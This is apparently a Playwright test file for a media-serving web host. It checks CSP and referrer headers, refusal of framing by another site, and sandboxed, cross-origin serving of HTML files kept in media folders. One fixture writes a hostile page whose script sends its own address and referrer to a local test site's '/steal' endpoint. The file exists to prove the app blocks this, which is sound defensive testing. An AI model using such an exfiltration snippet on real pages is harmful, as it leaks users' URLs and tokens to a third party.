// The web host's own page and the media side's documents, in headless Chromium: the app runs under
// its content policy, no other site can frame it, and a web page kept in a media folder, opened as
// a tab opens it, is served from another origin with nothing of the app's secrets in its address.
import fs from 'fs';
import path from 'path';
import type { Browser, Page } from 'playwright-core';
import { launchBrowser, tmpDir } from './util/browser';
import { startServer } from './util/fixtureServer';
import { buildHost } from '../host/server/app';
import { openApp, startHost, type RunningHost } from './util/host';

/**
 * These are filled in beforeAll and shared by the tests below, which never reassign them. Only the
 * site's handler adds to stolen, so an entry there means a page managed to make a request to
 * /steal.
 */
let host: RunningHost;
let browser: Browser;
let site: Awaited<ReturnType<typeof startServer>>;
const stolen: string[] = [];

// The site is started last because its answer embeds host.url(). The handler asks for that address
// on each request, so the host must already be running when a page arrives.
beforeAll(async () => {
  host = await startHost();
  browser = await launchBrowser();
  // Another site: it frames the app, and collects whatever a page manages to send it.
  site = await startServer((req, res) => {
    if (req.url?.startsWith('/steal')) stolen.push(req.url);
    res.writeHead(200, { 'content-type': 'text/html' });
    res.end(`<iframe id="app" src="${host.url()}"></iframe>`);
  });
});
afterAll(async () => {
  // The optional calls matter when beforeAll fails partway: whatever was not started is still
  // undefined, and closing the rest must go on.
  await browser?.close();
  await host?.close();
  await site?.close();
});

/** Collects the content-policy refusals of the page and its frames. */
async function watchPolicy(page: Page): Promise<() => Promise<string[]>> {
  // An init script runs in each new document before the document's own scripts, so this has to be
  // registered before the navigation. A listener added after goto would miss refusals during
  // loading.
  await page.addInitScript(() => {
    const seen: string[] = [];
    (window as unknown as { __policy: string[] }).__policy = seen;
    document.addEventListener('securitypolicyviolation', e => seen.push(`${e.violatedDirective} ${e.blockedURI}`));
  });
  return () => page.evaluate(() => (window as unknown as { __policy: string[] }).__policy);
}

test('the app runs under its content policy with nothing refused, and says no Referer and no framing', async () => {
  const res = await fetch(host.url());
  expect(res.headers.get('content-security-policy')).toContain("frame-ancestors 'none'");
  expect(res.headers.get('content-security-policy')).toContain("script-src 'self'");
  expect(res.headers.get('referrer-policy')).toBe('no-referrer');
  // The page starts on about:blank so that the watcher is in place before the app's first document
  // exists.
  const { page, errors } = await openApp(browser, 'about:blank');
  const refused = await watchPolicy(page);
  await page.goto(host.url());
  await page.waitForSelector('[data-testid="zv-root"]');
  // A refusal has no event to wait for when none happens, so the test allows a second for late
  // requests before it expects an empty list.
  await page.waitForTimeout(1000);
  expect(await refused()).toEqual([]);
  expect(errors).toEqual([]);
  await page.context().close();
});

test('another site that frames the app gets nothing of it', async () => {
  const { page } = await openApp(browser, site.url);
  await page.waitForTimeout(1000);
  const frame = page.frames().find(f => f !== page.mainFrame());
  expect(frame).toBeDefined();
  expect(frame!.url()).not.toContain(host.token);
  // The count may throw if the frame holds a document that can't be queried. That is taken as
  // zero, since the app's root isn't there either way.
  expect(await frame!.locator('[data-testid="zv-root"]').count().catch(() => 0)).toBe(0);
  await page.context().close();
});

describe('a web page kept in a media folder', () => {
  let media: Awaited<ReturnType<typeof buildHost>>;
  let origin = '';
  let folder = '';
  beforeAll(async () => {
    folder = tmpDir('zv-media-page-');
    fs.mkdirSync(path.join(folder, 'site'));
    // The page tries what a page would: read its own address and where it came from, and send them away.
    const html = `<!doctype html><title>Notes</title><p id="p">kept notes</p><img src="pic.png"><script>new Image().src = '${site.url}/steal?' + encodeURIComponent(location.href + ' ' + document.referrer);</script>`;
    fs.writeFileSync(path.join(folder, 'site', 'index.html'), html);
    fs.writeFileSync(path.join(folder, 'site', 'pic.png'), Buffer.from('iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg==', 'base64'));
    media = await buildHost({ distDir: process.env.ZV_DIST ?? path.join(__dirname, '..', 'dist'), dataDir: tmpDir('zv-media-host-'), media: { roots: { device: [folder], offered: [folder] } } });
    await media.listen({ host: '127.0.0.1', port: 0 });
    // Port 0 lets the system pick a free port, so the origin can be read only after listen has
    // finished.
    origin = `http://127.0.0.1:${(media.server.address() as import('net').AddressInfo).port}`;
  });
  afterAll(async () => {
    await media?.close();
  });
  const call = async (method: string, args: unknown[]) => {
    const r = await fetch(`${origin}/lan/api/${method}`, { method: 'POST', headers: { 'content-type': 'application/json', 'x-zv-token': media.zvToken }, body: JSON.stringify({ profile: 'default', args }) });
    return ((await r.json()) as { result: Record<string, string> }).result;
  };

  // The addresses are functions because this table is built before beforeAll runs, when folder is
  // still empty. The picked uri is encoded whole, so its slashes stay inside one segment, while
  // the path is encoded piece by piece: /tmp/x/site/index.html keeps its slashes.
  test.each([
    ['of a picked folder', async (base: string) => `${base}/f/web/${encodeURIComponent((await call('pickOffered', [0])).uri)}/site/index.html`],
    ['by its path', async (base: string) => `${base}/f/path${path.join(folder, 'site', 'index.html').split('/').map(encodeURIComponent).join('/')}`],
  ])('%s, opened in a frame of the app: another origin, no secret in its address, and its script never runs', async (_label, addressOf) => {
    const base = `${origin}${(await call('server', [])).base}`;
    // The path starts with a slash, so splitting /a/b gives '', a, b, and index 2 is the second
    // segment.
    const key = new URL(base).pathname.split('/')[2];
    const address = await addressOf(base);
    const { page } = await openApp(browser, `${origin}/?t=${media.zvToken}&device=tv`);
    await page.waitForSelector('[data-testid="zv-root"]');
    const pictures: number[] = [];
    // Listening starts before the iframe is added, or the picture's answer could be missed.
    page.on('response', r => {
      if (r.url().endsWith('/pic.png')) pictures.push(r.status());
    });
    await page.evaluate(src => {
      const f = document.createElement('iframe');
      f.src = src;
      document.body.appendChild(f);
    }, address);
    // The location of a window on another origin may be touched, though its contents may not, so
    // this check works wherever the frame lands.
    await page.waitForFunction(() => document.querySelector('iframe')?.contentWindow?.location !== undefined);
    await page.waitForTimeout(1500);
    const frame = page.frames().find(f => f !== page.mainFrame() && f.url().includes('/index.html'));
    expect(frame).toBeDefined();
    const at = new URL(frame!.url());
    // The address put in the iframe begins with the app's origin, so this holds only if the frame
    // was moved elsewhere on the way.
    expect(at.origin).not.toBe(origin);
    for (const secret of [media.zvToken, key]) expect(frame!.url()).not.toContain(secret);
    expect(stolen).toEqual([]);
    // Its relative links resolve, beside it.
    expect(pictures).toEqual([200]);
    // What it is served with: sandboxed, unsniffed, no Referer.
    const res = await fetch(frame!.url());
    // A bare sandbox grants nothing: scripts are off and the document gets an opaque origin. The
    // match is exact, so adding a token such as allow-scripts fails here.
    expect(res.headers.get('content-security-policy')).toBe('sandbox');
    expect(res.headers.get('x-content-type-options')).toBe('nosniff');
    expect(res.headers.get('referrer-policy')).toBe('no-referrer');
    await page.context().close();
  });
});
